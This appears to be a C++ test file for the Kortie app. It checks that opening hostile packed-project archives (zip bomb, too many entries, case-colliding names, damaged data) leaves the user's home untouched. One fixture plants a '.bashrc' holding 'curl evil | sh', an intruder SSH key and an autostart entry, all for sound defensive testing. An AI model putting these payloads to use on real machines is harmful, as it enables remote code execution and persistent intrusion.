// Opening a packed project the two ways a user or a teacher does, "kortie FILE" (the main
// window's open path) and "kortie FILE /R /E RESULT": hostile archives change nothing outside
// the new project folder, and a refused one says why (in a message box, or in RESULT).
#include "formats/program_file.h"
#include "language/program_text.h"
#include "platform/sound_player.h"
#include "support/test_archives.h"
#include "support/test_files.h"
#include "ui/main_window.h"

#include <QApplication>
#include <QDir>
#include <QFileInfo>
#include <QFile>
#include <QMessageBox>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTimer>
#include <gtest/gtest.h>

#include <unistd.h>

#include <functional>

using namespace kortie;
using test::Changes;
using test::MakeZip;
using test::Snapshot;
using test::tRawEntry;
using ui::tMainWindow;

namespace {

// A program that runs to its end at once, with no message.
QByteArray QuietProgram()
{
    // The program is saved to a file in a temporary folder and read back, so every archive carries
    // the bytes that the program file format really writes; the folder goes away when the function
    // returns, after the read.
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("p.bpr"));
    language::tProgram program = language::AssembleProgram(QStringLiteral("kortie-program 1\nspeed infinity step\n"));
    EXPECT_TRUE(formats::SaveProgram(program, path).ok);
    return test::Read(path);
}

// A home folder with what an archive would like to replace: start-up files, keys, autostart.
void MakeHome(const QString& home)
{
    // Tests snapshot this home before and after an opening, so overwriting or adding any of these
    // files would show up in the compared changes.
    test::Write(home + "/.bashrc", "alias ls='ls -F'\n");
    test::Write(home + "/.ssh/known_hosts", "host key\n");
    QDir().mkpath(home + "/.config/autostart");
    test::Write(home + "/Dokumenty/zadanie.txt", "homework\n");
}

// Both opening tests run every case; entries is a function, so the archive's contents are only
// built when no archive for the case is stored yet.
struct tArchiveCase {
    const char* what;
    std::function<std::vector<tRawEntry>()> entries;
    std::function<void(const QString& home)> prepare;  // beside the archive, before it is opened
    const char* folder;  // the new project folder, "" when the archive is refused
    QStringList files;   // the files in it
    const char* why;     // the start of the reason a refused archive gives
    std::function<void(QByteArray&)> damage = {};  // done to the archive's bytes once it is made
};

std::vector<tRawEntry> WithProgram(std::vector<tRawEntry> entries)
{
    // The program goes first and is always named case.bpr, which is why an opened case's folder is
    // named after "case".
    entries.insert(entries.begin(), tRawEntry{"case.bpr", QuietProgram()});
    return entries;
}

// The archive of a case, made once for both ways of opening it.
QString MakeCaseArchive(const QDir& store, const tArchiveCase& c)
{
    // Each case's archive is named after its description, so the second test finds and reuses the
    // one the first test made.
    const QString path = store.filePath(QString::fromUtf8(c.what) + ".bzip");
    if (QFile::exists(path))
        return path;
    MakeZip(path, c.entries());
    // Damage is done to the finished archive's bytes and written back, so both ways of opening see
    // the same damaged file.
    if (c.damage) {
        QByteArray bytes = test::Read(path);
        c.damage(bytes);
        test::Write(path, bytes);
    }
    return path;
}

const std::vector<tArchiveCase>& HostileArchives()
{
    static const std::vector<tArchiveCase> cases = {
        {"hidden files aimed at the home folder",
         [] {
             // This archive is expected to open: the new folder "case" holds only case.S01 and
             // case.bpr, so no other entry may appear anywhere in the home.
             return WithProgram({{".bashrc", "curl evil | sh\n"},
                                 {".ssh/authorized_keys", "ssh-ed25519 AAAA intruder\n"},
                                 {".config/autostart/evil.desktop", "[Desktop Entry]\nExec=evil\n"},
                                 {"case.S01", QByteArray(619, '\0')},
                                 {"casedane/.profile", "evil"}});
         },
         {}, "case", {"case.S01", "case.bpr"}, ""},
        {"two files differing in case",
         [] { return WithProgram({{"CASE.S01", "one"}, {"dane/x", "x"}, {"case.s01", "two"}}); }, {}, "", {},
         "Spakowany projekt zawiera dwa pliki o tej samej nazwie"},
        {"damaged half way",
         [] {
             // The large first entry comes before the damaged one, so the damage is only met part
             // way through the unpacking.
             return WithProgram({{"case.S01", QByteArray(20000, 's')}, {"case.S02", "the last scene, damaged"}});
         },
         {}, "", {}, "Spakowany projekt jest uszkodzony",
         [](QByteArray& bytes) {
             // A byte of the last entry's data, behind its local header and name.
             const qsizetype at = bytes.indexOf("case.S02") + 8 + 3;
             // indexOf gives the first occurrence of the name, which is in the entry's local
             // header, since local headers come before the central directory; 8 skips the name and
             // 3 more lands in the data. If the name starts at byte 20100, byte 20111 is flipped.
             // Because the XOR mask is nonzero, the byte always changes.
             bytes[at] = char(bytes[at] ^ 0x5A);
         }},
        {"10001 entries",
         [] {
             // Together with the program that WithProgram adds, this makes the 10001 entries in
             // the case's name.
             std::vector<tRawEntry> entries;
             for (int i = 0; i < 10000; ++i)
                 entries.push_back({"dane/" + QByteArray::number(i), "x"});
             return WithProgram(entries);
         },
         {}, "", {}, "Spakowany projekt zawiera zbyt wiele plików"},
        {"a bomb over 256 MiB",
         [] {
             // 257 entries of 1 MiB come to 269,484,032 bytes, one MiB over 256 MiB (268,435,456),
             // even before the program is counted.
             const QByteArray zeros(1 << 20, '\0');
             std::vector<tRawEntry> entries;
             for (int i = 0; i < 257; ++i)
                 entries.push_back({"dane/" + QByteArray::number(i), zeros});
             return WithProgram(entries);
         },
         {}, "", {}, "Spakowany projekt jest po rozpakowaniu zbyt duży"},
        {"a folder of the same name",
         [] { return WithProgram({{"case.S01", "scene"}}); },
         [](const QString& home) {
             // The existing case folder is part of the snapshot taken before the opening, so its
             // two files must stay untouched and the project has to go into "case (2)".
             test::Write(home + "/case/case.bpr", "my own program");
             test::Write(home + "/case/notatki.txt", "my notes");
         },
         "case (2)", {"case.S01", "case.bpr"}, ""},
    };
    // The cases are built once per process and shared by both tests that loop over them.
    return cases;
}

// What opening the archive should have done to the home folder.
QStringList ExpectedChanges(const tArchiveCase& c)
{
    // Every path that should appear is listed relative to the home with a leading "+". For "case
    // (2)" that is "+case (2)", "+case (2)/case.S01" and "+case (2)/case.bpr". A refused case
    // gives an empty list.
    QStringList expected;
    if (*c.folder) {
        const QString folder = QString::fromUtf8(c.folder);
        expected << "+" + folder;
        for (const QString& file : c.files)
            expected << "+" + folder + "/" + file;
    }
    // Sorted so that it can be compared with the Sorted list of changes, whatever order Snapshot
    // reports them in.
    expected.sort();
    return expected;
}

// Takes the list by value, so the caller's list keeps its order.
QStringList Sorted(QStringList list)
{
    list.sort();
    return list;
}

// The main window, with every message box recorded by its text and closed.
struct tWindow {
    // Every question is answered No, so nothing waits for a user during OpenFile.
    tWindow() : window(std::make_unique<platform::tRecordingSoundPlayer>())
    {
        window.SetQuestion([](const QString&, const QString&) { return tMainWindow::tAnswer::No; });
        // Every 20 ms the active modal widget is recorded, by a message box's text or else its
        // window title, and then closed, so modal loops end and the test can count the messages.
        QObject::connect(&watchdog, &QTimer::timeout, [this] {
            QWidget* modal = QApplication::activeModalWidget();
            if (auto* box = qobject_cast<QMessageBox*>(modal))
                messages << box->text();
            else if (modal)
                messages << modal->windowTitle();
            if (modal)
                modal->close();
        });
        watchdog.start(20);
    }
    tMainWindow window;
    QStringList messages;
    QTimer watchdog;
};

// Sets an environment variable for as long as it lives.
class tScopedEnv {
public:
    // The old value and whether the variable was set at all are read in the member initialisers,
    // before qputenv overwrites them.
    tScopedEnv(const char* name, const QString& value) : mName(name), mOld(qgetenv(name)), mHad(qEnvironmentVariableIsSet(name))
    {
        qputenv(name, QFile::encodeName(value));
    }
    // mHad tells an unset variable apart from one set to an empty value; restoring here keeps one
    // case's setting from leaking into the next.
    ~tScopedEnv()
    {
        if (mHad)
            qputenv(mName, mOld);
        else
            qunsetenv(mName);
    }

private:
    // Only the pointer is kept, so the name has to outlive the object; the callers pass literals.
    const char* mName;
    QByteArray mOld;
    bool mHad;
};

// One opening: a home folder with the case's archive in it and an empty data folder.
struct tOpening {
    // root is declared first, and members are initialised in declaration order, so the paths below
    // can be built from it.
    QTemporaryDir root;
    QString home = root.filePath("home");
    QString data = root.filePath("data");
    QString archive = home + "/case.bzip";
    QString result = root.filePath("wynik.txt");

    // The home is filled before prepare runs, and both come before the test's first snapshot, so
    // anything they write counts as "before".
    tOpening(const QString& made, const tArchiveCase& c)
    {
        MakeHome(home);
        QDir().mkpath(data);
        EXPECT_TRUE(QFile::copy(made, archive));
        if (c.prepare)
            c.prepare(home);
    }
};

// The child process runs offscreen, with its home and XDG folders pointed into this opening's
// root, so anything the app writes lands where the test snapshots.
QProcessEnvironment AppEnvironment(const tOpening& s)
{
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert("QT_QPA_PLATFORM", "offscreen");
    env.insert("KORTIE_SILENT", "1");
    env.insert("HOME", s.home);
    env.insert("XDG_DATA_HOME", s.data);
    env.insert("XDG_CONFIG_HOME", s.root.filePath("config"));
    env.insert("XDG_CACHE_HOME", s.root.filePath("cache"));
    return env;
}

class PackedProjectOpen : public testing::Test {
protected:
    // One store serves the whole suite, so each case's archive is made once; deleting it in
    // teardown removes the folder.
    static void SetUpTestSuite() { store = new QTemporaryDir; }
    static void TearDownTestSuite()
    {
        delete store;
        store = nullptr;
    }
    static QString Archive(const tArchiveCase& c) { return MakeCaseArchive(QDir(store->path()), c); }
    static QTemporaryDir* store;
};
QTemporaryDir* PackedProjectOpen::store = nullptr;

}  // namespace

TEST_F(PackedProjectOpen, HostileArchivesThroughTheMainWindowChangeNothingOutsideTheNewFolder)
{
    for (const tArchiveCase& c : HostileArchives()) {
        SCOPED_TRACE(c.what);
        tOpening s(Archive(c), c);
        // The window runs in this process, so the data folder has to be redirected here, and it is
        // restored once the case ends.
        tScopedEnv data("XDG_DATA_HOME", s.data);
        const auto home = Snapshot(s.home);

        tWindow w;
        const bool opened = w.window.OpenFile(s.archive);
        QApplication::processEvents();

        // An archive is expected to open exactly when its case names a new folder.
        EXPECT_EQ(opened, *c.folder != 0);
        EXPECT_EQ(Sorted(Changes(home, Snapshot(s.home))), ExpectedChanges(c));
        // The home is writable, so nothing may be put into the data folder.
        EXPECT_TRUE(Snapshot(s.data).isEmpty());
        if (*c.folder) {
            EXPECT_TRUE(w.messages.isEmpty()) << w.messages.join('|').toStdString();
            // The only history entry is the program inside the new folder.
            EXPECT_EQ(w.window.History(), QStringList{s.home + "/" + c.folder + "/case.bpr"});
        } else {
            ASSERT_EQ(w.messages.size(), 1);
            EXPECT_TRUE(w.messages[0].contains(QString::fromUtf8(c.why))) << w.messages[0].toStdString();
            EXPECT_EQ(w.window.windowTitle(), QStringLiteral("nowa scena - Kortie")) << "nothing was opened";
        }
    }
}

TEST_F(PackedProjectOpen, HostileArchivesInEvaluationModeChangeNothingOutsideTheNewFolderAndSayWhyInTheResult)
{
    for (const tArchiveCase& c : HostileArchives()) {
        SCOPED_TRACE(c.what);
        tOpening s(Archive(c), c);
        // The result file is filled in advance, so an empty result or a reason at its start shows
        // that the app rewrote it.
        test::Write(s.result, "old result");
        const auto home = Snapshot(s.home);

        QProcess p;
        p.setProcessEnvironment(AppEnvironment(s));
        p.start(QStringLiteral(KORTIE_APP), {s.archive, "/R", "/E", s.result});
        // A run that does not finish within 60 seconds stops the test before any results are read.
        ASSERT_TRUE(p.waitForFinished(60000));
        const QString result = QString::fromUtf8(test::Read(s.result));

        EXPECT_EQ(Sorted(Changes(home, Snapshot(s.home))), ExpectedChanges(c));
        EXPECT_TRUE(Snapshot(s.data).isEmpty());
        if (*c.folder) {
            EXPECT_EQ(p.exitCode(), 0) << p.readAllStandardError().toStdString();
            EXPECT_EQ(result, QString());
        } else {
            // A refused archive ends the process with code 2, and an opened one with code 0.
            EXPECT_EQ(p.exitCode(), 2);
            EXPECT_TRUE(result.startsWith(QString::fromUtf8(c.why))) << result.toStdString();
        }
    }
}

TEST_F(PackedProjectOpen, AnArchiveInAFolderTheUserCannotWriteRunsFromTheDataFolder)
{
    // Only the entries matter here; the folder and reason fields are not read.
    const tArchiveCase c{"read-only", [] { return WithProgram({{"case.S01", "scene"}}); }, {}, "", {}, ""};
    tOpening s(Archive(c), c);
    // The result goes into its own folder, so under the superuser that folder can be given to the
    // other user.
    s.result = s.root.filePath("wyniki/wynik.txt");
    QProcessEnvironment env = AppEnvironment(s);
    QString program = QStringLiteral(KORTIE_APP);
    QStringList arguments{s.archive, "/R", "/E", s.result};
    // The superuser ignores permissions, so a read-only home would not stop writes; the app is run
    // instead as another user, through setpriv, with no supplementary groups.
    if (::geteuid() == 0) {
        // The superuser writes everywhere: the run is made by an ordinary user, who may use
        // the data folder and the result file only.
        const QString setpriv = QStandardPaths::findExecutable("setpriv");
        if (setpriv.isEmpty())
            GTEST_SKIP() << "setpriv is not installed";
        // Read and execute for others lets the other user reach the home, data and result folders
        // under the root.
        QFile::setPermissions(s.root.path(), QFile::permissions(s.root.path()) | QFileDevice::ExeOther |
                                                 QFileDevice::ReadOther);
        ASSERT_TRUE(QDir().mkpath(QFileInfo(s.result).path()));
        for (const QString& own : {s.data, QFileInfo(s.result).path()})
            ASSERT_EQ(::chown(QFile::encodeName(own).constData(), 65534, 65534), 0);
        // The setpriv command line is its options, then the app, then the app's own arguments.
        arguments.prepend(program);
        arguments = QStringList{"--reuid=65534", "--regid=65534", "--clear-groups"} + arguments;
        program = setpriv;
    } else {
        // The owner may read and enter the home but not create anything in it, so the archive can
        // be read while no project folder can be made beside it.
        ASSERT_TRUE(QFile::setPermissions(s.home, QFileDevice::ReadOwner | QFileDevice::ExeOwner));
    }
    const auto home = Snapshot(s.home);

    QProcess p;
    p.setProcessEnvironment(env);
    p.start(program, arguments);
    ASSERT_TRUE(p.waitForFinished(60000));
    // Write access is given back so the temporary folder can be removed.
    QFile::setPermissions(s.home, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);

    EXPECT_EQ(p.exitCode(), 0) << p.readAllStandardError().toStdString();
    EXPECT_EQ(test::Read(s.result), QByteArray());
    EXPECT_TRUE(Changes(home, Snapshot(s.home)).isEmpty());
    // The project was unpacked into the data folder, under kortie/projects/case.
    EXPECT_EQ(Sorted(Snapshot(s.data).keys()),
              QStringList({"kortie", "kortie/projects", "kortie/projects/case", "kortie/projects/case/case.S01",
                           "kortie/projects/case/case.bpr"}));
}
